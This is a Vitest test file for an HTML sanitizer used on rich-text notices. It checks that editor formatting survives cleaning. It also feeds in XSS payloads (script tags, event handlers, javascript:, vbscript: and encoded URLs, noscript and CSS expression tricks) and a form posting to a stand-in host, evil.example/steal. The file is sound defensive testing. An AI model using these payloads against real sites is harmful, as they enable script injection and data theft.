// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from '@/common/utils/sanitizeHtml'

/** Parses the cleaned HTML into a fresh box, as the detail page shows it. */
function shown(html: string): HTMLElement {
  // The cleaned text is parsed once more, so the tests judge the elements a browser would build
  // and not the spelling of the HTML.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('sanitizeHtml', () => {
  it('keeps what the editor writes: headings, lists, formats, pictures, dividers', () => {
    const html =
      '<h2>检测安排</h2><p style="text-align: center;"><strong>加粗</strong><u>下划线</u><s>删除线</s>' +
      '<span style="color: rgb(222, 81, 74); font-size: 18px;">红字</span></p>' +
      '<ul><li>一</li></ul><ol><li>二</li></ol><hr><p><img src="/img/files/u1.png" alt="图片" width="120"></p>' +
      '<p><img src="https://img.example.com/a.jpg" alt="图片"></p>'
    const box = shown(html)
    expect(box.querySelector('h2')?.textContent).toBe('检测安排')
    expect(box.querySelector('p')?.getAttribute('style')).toContain('text-align: center')
    expect(box.querySelector('span')?.getAttribute('style')).toContain('font-size: 18px')
    // One match for each of the six selectors, so losing any single format changes the count.
    expect(box.querySelectorAll('strong, u, s, ul li, ol li, hr')).toHaveLength(6)
    // getAttribute gives the address as written; the src property would resolve the relative one
    // against the page.
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual(['/img/files/u1.png', 'https://img.example.com/a.jpg'])
    expect(box.querySelector('img')?.getAttribute('width')).toBe('120')
  })

  // Every row also carries the text 通知, so returning nothing at all would not pass. In the
  // paragraph row the handlers sit on the element that holds the text: they must go while the text
  // stays.
  it.each([
    ['a script tag', '<p>通知</p><script>window.__pwned = 1</script>'],
    ['a script inside an svg', '<svg><script>window.__pwned = 1</script></svg><p>通知</p>'],
    ['an onerror handler', '<img src="x" onerror="window.__pwned = 1"><p>通知</p>'],
    ['an onload handler on svg', '<svg onload="window.__pwned = 1"></svg><p>通知</p>'],
    ['a handler on a paragraph', '<p onclick="window.__pwned = 1" onmouseover="window.__pwned = 1">通知</p>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe><p>通知</p>'],
    ['a style sheet', '<style>body { display: none }</style><p>通知</p>'],
    ['a form that posts away', '<form action="https://evil.example/steal"><input name="t"><button>提交</button></form><p>通知</p>'],
  ])('removes %s', (_what, html) => {
    const out = sanitizeHtml(html)
    // The last alternative matches any attribute starting with "on" after a blank, whatever the
    // event is called.
    expect(out).not.toMatch(/<script|<iframe|<style|<form|<input|<button|\son\w+=/i)
    expect(out).toContain('通知')
  })

  it('leaves no handler, script or script address anywhere in a mixed payload', () => {
    // Mixes HTML with svg and math, where links are written as xlink:href. The noscript part reads
    // differently depending on whether the parser has scripting on: the img is either text inside
    // a title or a real element.
    const payload =
      '<div onmouseenter="steal()"><a href="javascript:steal()" onclick="steal()">点</a>' +
      '<img src="/img/files/u1.png" onerror="steal()" alt="图片"><svg><a xlink:href="javascript:steal()"><text>t</text></a></svg>' +
      '<math><mi xlink:href="javascript:steal()">m</mi></math><details open ontoggle="steal()">d</details>' +
      '<noscript><p title="</noscript><img src=x onerror=steal()>"></p></noscript></div>'
    const all = [...shown(payload).querySelectorAll('*')]
    // Without this an empty result would pass, since the loop below would have nothing to check.
    expect(all.length).toBeGreaterThan(0)
    for (const el of all) {
      expect(el.tagName.toLowerCase()).not.toBe('script')
      for (const attr of el.attributes) {
        expect(attr.name).not.toMatch(/^on/i)
        expect(attr.value).not.toMatch(/javascript:|steal\(/i)
      }
    }
  })

  // The address has to be judged after decoding: &#x61; is the letter a, so the third row also
  // spells javascript:. Blanks and capitals must not hide the scheme either. mailto: goes too, as
  // only http(s) and relative addresses are kept.
  it.each([
    ['javascript:', '<a href="javascript:alert(1)">链接</a>'],
    ['javascript: with blanks and case', '<a href=" JaVaScRiPt:alert(1)">链接</a>'],
    ['javascript: entity-encoded', '<a href="jav&#x61;script:alert(1)">链接</a>'],
    ['vbscript:', '<a href="vbscript:msgbox(1)">链接</a>'],
    ['data: text/html', '<a href="data:text/html,<script>alert(1)</script>">链接</a>'],
    ['mailto: (not http)', '<a href="mailto:a@b.cn">链接</a>'],
  ])('drops a %s link address but keeps its text', (_what, html) => {
    const a = shown(html).querySelector('a')
    expect(a?.textContent).toBe('链接')
    // The attribute itself must be gone, not just emptied; the link element stays and holds its
    // text.
    expect(a?.hasAttribute('href')).toBe(false)
  })

  it.each(['https://www.orvina.example/a?b=1', 'http://example.cn/x', '/pages/home/index', 'notice.html#top'])('keeps the http(s) or relative link %s', (href) => {
    expect(shown(`<a href="${href}">链接</a>`).querySelector('a')?.getAttribute('href')).toBe(href)
  })

  // Each row gives a style and the exact text left of it. Declarations are judged one by one: from
  // "position: absolute; top: 0; left: 0; color: red" only "color: red;" remains. A kept property
  // is still dropped whole when its value holds a comment, an escape, !important or a function
  // such as url(), var() or calc(), while rgb() passes. In the escaped row \78 is CSS for x, which
  // spells expression.
  it.each([
    ['a cover over the whole app', 'position:fixed;inset:0;z-index:99999;background:#fff', ''],
    ['a cover with the colour kept', 'position: absolute; top: 0; left: 0; color: red', 'color: red;'],
    ['a z-index alone', 'z-index: 2147483647', ''],
    ['a javascript: picture', "background-color: red; background-image: url(javascript:alert(1))", 'background-color: red;'],
    ['a url() in a kept property', 'color: url(https://evil.example/x.png)', ''],
    ['an expression()', 'color: expression(alert(1)); font-size: 18px', 'font-size: 18px;'],
    ['an escaped expression', 'color: e\\78pression(alert(1))', ''],
    ['a comment hiding a url', 'color: red/**/; background-color: u/**/rl(x)', ''],
    ['!important', 'color: red !important', ''],
    ['var() and calc()', 'font-size: var(--x); text-indent: calc(100vw)', ''],
    ['a transform and a margin', 'transform: translate(-500px); margin-top: -9999px; text-align: center', 'text-align: center;'],
    ['a behaviour and a binding', 'behavior: url(x.htc); -moz-binding: url(x.xml#x)', ''],
    ['the editor’s own', 'color: rgb(222, 81, 74); background-color: #ffff00; font-weight: bold; text-decoration: underline line-through; text-indent: 2em; list-style-type: disc', 'color: rgb(222, 81, 74); background-color: #ffff00; font-weight: bold; text-decoration: underline line-through; text-indent: 2em; list-style-type: disc;'],
  ])('keeps only the editor’s plain CSS: %s', (_what, style, kept) => {
    const p = shown(`<p style="${style}">通知</p>`).querySelector('p')!
    expect(p.textContent).toBe('通知')
    // The attribute may be missing once every declaration is dropped, so null counts as empty text
    // here.
    expect(p.getAttribute('style') ?? '').toBe(kept)
  })

  it('keeps the editor’s classes only, so no class of the app’s styles a notice', () => {
    // The paragraph mixes two ql- classes of the editor with two foreign ones; the kept pair stays
    // in its order.
    const p = shown('<p class="ql-align-center van-overlay ql-indent-1 notice-info__bar">通知</p>').querySelector('p')!
    expect(p.className).toBe('ql-align-center ql-indent-1')
    // When no class is left, the attribute goes as well.
    expect(shown('<p class="van-popup">x</p>').querySelector('p')!.hasAttribute('class')).toBe(false)
  })

  // Missing values give empty text, so the result can be assigned to innerHTML without showing
  // "null" or "undefined".
  it('no body is the empty text', () => {
    expect(sanitizeHtml(undefined)).toBe('')
    expect(sanitizeHtml(null)).toBe('')
    expect(sanitizeHtml('')).toBe('')
  })
})
